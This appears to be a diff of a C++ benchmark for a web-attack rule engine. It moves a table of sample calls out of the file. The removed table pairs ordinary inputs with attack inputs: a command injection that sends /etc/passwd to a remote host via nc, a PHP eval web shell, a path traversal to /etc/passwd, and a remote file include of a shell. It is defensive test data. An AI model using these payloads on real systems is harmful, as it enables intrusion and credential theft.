@@ -35,7 +35,7 @@
 #include "core/rules/pd_database.h"
 #include "core/rules/pd_format.h"
 #include "core/rules/rule_records.h"
-#include "crs_convert.h"
+#include "crs_bench_calls.h"
 #include "pack.h"
 #include "zarn.h"
 
@@ -346,24 +346,9 @@ void bare_setup()
     bare_first_confirm = load_u32(pd_database_map + PD_HDR_FIRST_CONFIRM_ID);
 }
 
-// The calls on the CRS pack: a label, the hooked function and its parameters.
-struct CrsCall {
-    const char *name;
-    const char *function;
-    std::vector<std::string> params;
-};
-const CrsCall kCrsCalls[] = {
-    {"system, ordinary",
-     "system",
-     {"convert /var/www/site/wp-content/uploads/2026/12/photo.png -resize 200x200 /tmp/t.png"}},
-    {"system, attack", "system", {"ping -c 1 127.0.0.1; cat /etc/passwd | nc 198.51.100.7 4444"}},
-    {"eval, ordinary", "eval", {"return array('title' => 'Hello world', 'count' => 3);"}},
-    {"eval, attack", "eval", {"@system($_GET['c']); echo base64_decode('cGhwaW5mbygpOw==');"}},
-    {"include, ordinary", "include", {"/var/www/site/wp-content/themes/twentytwentysix/functions.php"}},
-    {"include, attack", "include", {"../../../../../../etc/passwd"}},
-    {"include, remote", "include", {"http://198.51.100.7/shell.txt?"}},
-};
-constexpr int kCrsCallCount = sizeof kCrsCalls / sizeof kCrsCalls[0];
+// The calls on the CRS pack.
+const crs::BenchCall *const kCrsCalls = crs::kBenchCalls;
+constexpr int kCrsCallCount = crs::kBenchCallCount;
 
 // Which pack the second benchmark runs on: 0..3 the synthetic sizes, 4 the CRS pack.
 bool use_pack(benchmark::State &state, int which, int call, const uint8_t **record, std::string *what)
